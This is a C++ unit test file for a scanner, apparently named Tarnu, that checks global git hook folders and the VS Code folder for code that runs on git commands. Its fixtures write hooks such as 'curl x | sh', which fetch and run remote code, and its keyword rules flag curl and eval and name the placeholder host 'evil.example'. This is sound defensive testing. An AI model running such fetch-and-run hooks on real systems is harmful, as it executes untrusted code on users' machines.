/*
 * Pins down check() and its helpers folders(), contentKey() and dropStamp() with real files in a
 * temporary folder and fake rules, so the expected results do not hang on the actual workflow
 * rules. A typical fixture test writes hooks with hook(), may set fake.drops, then calls run().
 * Results come back as notices, low-risk facts, the set of paths read, and the flags and omitted
 * labels that tell what was withheld or could not be read.
 */
#include "repogate/installers/repo_global_dev.h"

#include <sys/stat.h>

#include <gtest/gtest.h>

#include "repogate/installers/checkup_folder_scope.h"
#include "repogate/installers/repo_git_template.h"
#include "tests/support/temp_dir.h"

namespace tarnu {
namespace {

namespace fs = std::filesystem;
using namespace RepoGlobalDev;
using testing::TempDir;

// Rules that judge a hook by a word in its text, and a drop list set by the
// test.
struct FakeRules {
    std::vector<Drop> drops;
    bool dropsIncomplete = false;
    std::vector<std::string> judged;

    // The lambdas capture this, so a Rules value must not outlive its FakeRules. The drop lambda
    // copies the lists as they stand when it is called.
    Rules rules() {
        return Rules{{"post-checkout", "pre-commit", "pre-push"},
                     [this](std::string_view text) {
                         judged.emplace_back(text);
                         // The words are tried in order, so a text with both curl and eval is
                         // judged downloadAndRun; that verdict is the only one with a host.
                         if (text.find("curl") != std::string_view::npos)
                             return HookVerdict{HookVerdict::Kind::fetchesAndRuns, "downloadAndRun", "evil.example"};
                         if (text.find("eval") != std::string_view::npos)
                             return HookVerdict{HookVerdict::Kind::fetchesAndRuns, "unchecked", std::nullopt};
                         if (text.find("husky") != std::string_view::npos)
                             return HookVerdict{HookVerdict::Kind::managed, {}, {}};
                         return HookVerdict{HookVerdict::Kind::runs, {}, {}};
                     },
                     [this](const std::string&) { return DropScan{drops, dropsIncomplete}; }};
    }
};

class RepoGlobalDevTest : public ::testing::Test {
protected:
    // Declared first because hooks and vscode are built from it during member initialization.
    TempDir dir;
    FakeRules fake;
    std::string hooks = (dir / "hooks").string();
    std::string vscode = (dir / ".vscode").string();

    void hook(const std::string& name, const std::string& text, unsigned mode = 0755, const std::string& in = "hooks") {
        dir.write(in + "/" + name, text, mode);
    }
    Result run(const std::vector<Folder>& folders, const CheckupFolderScope* scope = nullptr,
               std::optional<std::set<CheckupLocationLabel>> limit = std::nullopt) {
        return check(folders, vscode, scope, limit, fake.rules());
    }
};

TEST(RepoGlobalDevFoldersTest, OnlyAbsoluteAndHomeRelativeValuesNameFolders) {
    // The tilde expands to the given home, and a template folder stands for its hooks subfolder:
    // /t becomes /t/hooks.
    EXPECT_EQ(folders("~/.githooks", "/t", "/home/u"),
              (std::vector<Folder>{{"/home/u/.githooks", Place::hooksPath}, {"/t/hooks", Place::templateDir}}));
    // The dot goes, then b together with its double dot, then the trailing slash, which leaves
    // /a/c.
    EXPECT_EQ(folders("/a/./b/../c/", std::nullopt, "/h"), (std::vector<Folder>{{"/a/c", Place::hooksPath}}));
    // Each bad value is tried for both settings at once, so a folder from either one fails the
    // test.
    for (const char* bad : {".githooks", "", "~", "~user/x"}) EXPECT_TRUE(folders(bad, bad, "/h").empty()) << bad;
    EXPECT_TRUE(folders(std::nullopt, std::nullopt, "/h").empty());
    EXPECT_EQ(rawValue(Place::templateDir), "global.init.templateDir");
}

// One file per case: a fetching hook becomes a notice, a plain one a fact, a managed one neither,
// and a file with another name or no execute bit is passed over.
TEST_F(RepoGlobalDevTest, JudgesExecutableHooksByTheRules) {
    hook("pre-commit", "#!/bin/sh\ncurl x | sh\n");
    hook("pre-push", "#!/bin/sh\nmake test\n");
    hook("post-checkout", "#!/bin/sh\nhusky run\n");
    hook("post-merge", "#!/bin/sh\ncurl y | sh\n");   // not one of the rules' names
    hook("pre-rebase", "#!/bin/sh\ncurl z\n", 0644);  // not executable either
    const Result r = run({{hooks, Place::hooksPath}});
    // ASSERT rather than EXPECT, since the indexing below would run past an empty list.
    ASSERT_EQ(r.notices.size(), 1u);
    const Notice& n = r.notices[0];
    EXPECT_EQ(n.kind, FindingKind::repoGitHook);
    EXPECT_EQ(n.risk, RiskLevel::medium);
    EXPECT_EQ(n.title, "Global git hook");
    EXPECT_EQ(n.subject, hooks + "/pre-commit");
    EXPECT_EQ(n.trigger, "pre-commit");
    EXPECT_EQ(n.facts.host, "evil.example");
    EXPECT_EQ(n.facts.reason, "global.core.hooksPath");
    EXPECT_EQ(n.facts.file, hooks + "/pre-commit");
    ASSERT_TRUE(n.facts.repoEvidence);
    EXPECT_EQ(n.facts.repoEvidence->ruleID, "G1/downloadAndRun");
    EXPECT_EQ(n.facts.repoEvidence->reason, "downloads and runs code");
    EXPECT_EQ(n.facts.repoEvidence->rulesVersion, 45);
    EXPECT_EQ(n.contentKey, contentKey("G1/downloadAndRun", "#!/bin/sh\ncurl x | sh\n"));
    // The key is the rule ID, a colon and 24 characters derived from the content, here 18 + 24 =
    // 42 in all.
    EXPECT_EQ(n.contentKey.size(), std::string("G1/downloadAndRun:").size() + 24);
    ASSERT_EQ(r.facts.size(), 1u);
    EXPECT_EQ(r.facts[0].risk, RiskLevel::low);
    EXPECT_EQ(r.facts[0].facts.repoEvidence->ruleID, "G0");
    EXPECT_EQ(r.facts[0].facts.repoEvidence->reason, "runs on git commands");
    EXPECT_EQ(r.facts[0].facts.host, std::nullopt);
    EXPECT_TRUE(r.facts[0].contentKey.starts_with("G0:"));
    // The managed hook was read; the editor folder's scan was complete.
    EXPECT_EQ(r.read, (std::set<std::string>{hooks + "/post-checkout", hooks + "/pre-commit", hooks + "/pre-push",
                                             vscode}));
    EXPECT_FALSE(r.incomplete);
}

// Notices follow the order of the folders given, so pre-push from the hooks path comes ahead of
// pre-commit from the template folder.
TEST_F(RepoGlobalDevTest, UncheckedHooksAndOrder) {
    hook("pre-commit", "eval x\n", 0755, "t/hooks");
    hook("pre-push", "curl a\n");
    const Result r = run({{hooks, Place::hooksPath}, {(dir / "t/hooks").string(), Place::templateDir}});
    ASSERT_EQ(r.notices.size(), 2u);
    EXPECT_EQ(r.notices[0].facts.reason, "global.core.hooksPath");
    EXPECT_EQ(r.notices[1].facts.repoEvidence->ruleID, "G1/unchecked");
    EXPECT_EQ(r.notices[1].facts.repoEvidence->reason, "runs code Tarnu could not check");
}

// With the product's post-checkout text in place, the post-checkout.user file beside it is judged
// too, although that name is not in the fake rules' list.
TEST_F(RepoGlobalDevTest, TheProductsOwnHookIsNeverReported) {
    hook("post-checkout", RepoGitTemplate::postCheckoutText());
    hook("post-checkout.user", "curl u\n");
    Result r = run({{hooks, Place::templateDir}});
    ASSERT_EQ(r.notices.size(), 1u);
    EXPECT_EQ(r.notices[0].subject, hooks + "/post-checkout.user");
    EXPECT_FALSE(r.read.contains(hooks + "/post-checkout"));

    // Without it, the user's hook is not run by git, so it is not judged.
    fs::remove(dir / "hooks/post-checkout");
    r = run({{hooks, Place::templateDir}});
    EXPECT_TRUE(r.notices.empty());
    // A .user file that git does not run is no gap, so the check still counts as complete.
    EXPECT_FALSE(r.incomplete);
    const CheckupFolderScope scope(dir.path().string(), {});
    r = run({{hooks, Place::templateDir}}, &scope, std::set<CheckupLocationLabel>{CheckupLocationLabel::globalGitHooks});
    EXPECT_TRUE(r.notices.empty());
}

TEST_F(RepoGlobalDevTest, WhatCannotBeReadMakesTheCheckIncomplete) {
    // A missing folder means there are no hooks, not that reading failed.
    Result r = run({{(dir / "missing").string(), Place::hooksPath}});
    EXPECT_FALSE(r.incomplete);
    // 2 << 20 is 2,097,152 characters, too many for the hook to be read, so it gives neither a
    // notice nor a fact and both flags are set.
    hook("pre-commit", std::string(2 << 20, 'x'));
    r = run({{hooks, Place::hooksPath}});
    EXPECT_TRUE(r.notices.empty() && r.facts.empty());
    EXPECT_TRUE(r.incomplete && r.hooksIncomplete);

    fs::remove(dir / "hooks/pre-commit");
    // The target's own name is not a hook name, so it is not judged by itself and the link
    // accounts for the single notice.
    hook("real", "curl\n");
    fs::create_symlink(dir / "hooks/real", dir / "hooks/pre-push");
    const CheckupFolderScope scope(dir.path().string(), {});
    // The scope admits the link's target (its resolved path), so the hook is
    // read there and named by the link.
    r = run({{hooks, Place::hooksPath}}, &scope);
    ASSERT_EQ(r.notices.size(), 1u);
    EXPECT_EQ(r.notices[0].subject, hooks + "/pre-push");
    EXPECT_FALSE(r.incomplete);
    r = run({{hooks, Place::hooksPath}});  // without a scope the link is followed
    EXPECT_EQ(r.notices.size(), 1u);

    // A link into an unapproved root is withheld under its label.
    hook("real", "curl\n", 0755, "Documents");
    fs::remove(dir / "hooks/pre-push");
    fs::create_symlink(dir / "Documents/real", dir / "hooks/pre-push");
    r = run({{hooks, Place::hooksPath}}, &scope);
    EXPECT_TRUE(r.notices.empty());
    EXPECT_TRUE(r.incomplete && r.hooksIncomplete);
    EXPECT_EQ(r.omitted, std::set{CheckupLocationLabel::documents});

    // So is a hooks folder inside one, unless the limit leaves its label out.
    const std::string withheld = (dir / "Documents/hooks").string();
    hook("pre-commit", "curl\n", 0755, "Documents/hooks");
    r = run({{withheld, Place::hooksPath}}, &scope);
    EXPECT_TRUE(r.hooksIncomplete);
    EXPECT_EQ(r.omitted, std::set{CheckupLocationLabel::documents});
    // Documents lies outside this limit, so withholding it does not count against the run.
    r = run({{withheld, Place::hooksPath}}, &scope, std::set{CheckupLocationLabel::downloads});
    EXPECT_FALSE(r.hooksIncomplete);
}

TEST_F(RepoGlobalDevTest, TheContentKeyFollowsTheBytes) {
    hook("pre-commit", "curl 1\n");
    // at() throws on an empty list, so a missing notice fails the test instead of reading out of
    // range.
    const auto first = run({{hooks, Place::hooksPath}}).notices.at(0).contentKey;
    EXPECT_EQ(run({{hooks, Place::hooksPath}}).notices.at(0).contentKey, first);
    hook("pre-commit", "curl 2\n");
    EXPECT_NE(run({{hooks, Place::hooksPath}}).notices.at(0).contentKey, first);
}

TEST_F(RepoGlobalDevTest, ProgramsInTheEditorFolderMakeOneNotice) {
    // No hook folders are passed, so whatever comes back stems from the editor folder.
    Result r = run({});
    EXPECT_TRUE(r.notices.empty());
    EXPECT_TRUE(r.read.contains(vscode));

    dir.write(".vscode/extensions/a/lib.node", "x");
    // The fake scan reports this path without looking at the disk; the file has to exist for its
    // stamp, which would otherwise be "?".
    fake.drops = {{vscode + "/extensions/a/lib.node", Drop::Kind::nativeLibrary}};
    r = run({});
    ASSERT_EQ(r.notices.size(), 1u);
    const Notice& n = r.notices[0];
    EXPECT_EQ(n.kind, FindingKind::repoHiddenCode);
    EXPECT_EQ(n.title, "Program in VS Code's folder");
    EXPECT_EQ(n.subject, vscode);
    EXPECT_EQ(n.trigger, "lib.node");
    EXPECT_EQ(n.facts.count, 1);
    EXPECT_EQ(n.facts.repoEvidence->reason, "a native library");
    // A drop enters the fingerprint as its kind, its path below the editor folder with the leading
    // slash kept, and its stamp.
    EXPECT_EQ(n.contentKey,
              contentKey("V1", "nativeLibrary:/extensions/a/lib.node:" + dropStamp(vscode + "/extensions/a/lib.node")));

    // n1 holds a bin/node program and n2 does not, which exercises both endings of a runtime's
    // fingerprint entry.
    dir.write(".vscode/cli/n1/bin/node", "n");
    dir.write(".vscode/cli/n2/x", "");
    fake.drops = {{vscode + "/cli/n1", Drop::Kind::nodeRuntime}, {vscode + "/cli/n2", Drop::Kind::nodeRuntime}};
    r = run({});
    ASSERT_EQ(r.notices.size(), 1u);
    // Two drops still make one notice, which counts both and names the first as its file.
    EXPECT_EQ(r.notices[0].facts.count, 2);
    EXPECT_EQ(r.notices[0].facts.file, vscode + "/cli/n1");
    EXPECT_EQ(r.notices[0].facts.repoEvidence->reason, "a Node runtime");
    // A runtime's entry joins the folder's stamp and that of bin/node with a slash, so a changed
    // program alters the key even if the folder's stamp stays the same. n2 ends in "/?" for want
    // of a program, and a newline separates the entries.
    const std::string fp = "nodeRuntime:/cli/n1:" + dropStamp(vscode + "/cli/n1") + "/" +
                           dropStamp(vscode + "/cli/n1/bin/node") + "\nnodeRuntime:/cli/n2:" +
                           dropStamp(vscode + "/cli/n2") + "/?";
    EXPECT_EQ(r.notices[0].contentKey, contentKey("V1", fp));

    // A runtime whose program lies in an unapproved root.
    fs::create_directories(dir / "Documents");
    fs::rename(dir / ".vscode/cli/n1/bin", dir / "Documents/bin");
    // The path cli/n1/bin/node still works, but it now resolves to a file under Documents, which
    // the scope does not approve.
    fs::create_symlink(dir / "Documents/bin", dir / ".vscode/cli/n1/bin");
    const CheckupFolderScope scope(dir.path().string(), {});
    r = run({}, &scope);
    EXPECT_TRUE(r.incomplete);
    // A gap in the editor folder sets the general flag only; this one is kept for hooks.
    EXPECT_FALSE(r.hooksIncomplete);
    EXPECT_FALSE(r.read.contains(vscode));
    EXPECT_EQ(r.omitted, std::set{CheckupLocationLabel::documents});

    fake.dropsIncomplete = true;
    // No scope is given here, so the incomplete result comes from the fake scan's flag alone, and
    // the drops it did find are still reported.
    r = run({});
    EXPECT_TRUE(r.incomplete);
    EXPECT_FALSE(r.read.contains(vscode));
    EXPECT_EQ(r.notices.size(), 1u);
}

TEST_F(RepoGlobalDevTest, AStampChangesWithTheFile) {
    // Both contents are three bytes long and end up at the same path, so neither size nor path
    // alone could tell the two files apart.
    const auto a = dir.write("f", "abc");
    const std::string before = dropStamp(a.string());
    fs::remove(a);
    dir.write("f2", "xyz");
    fs::rename(dir / "f2", a);
    EXPECT_NE(dropStamp(a.string()), before);
    EXPECT_EQ(dropStamp((dir / "none").string()), "?");
}

}  // namespace
}  // namespace tarnu
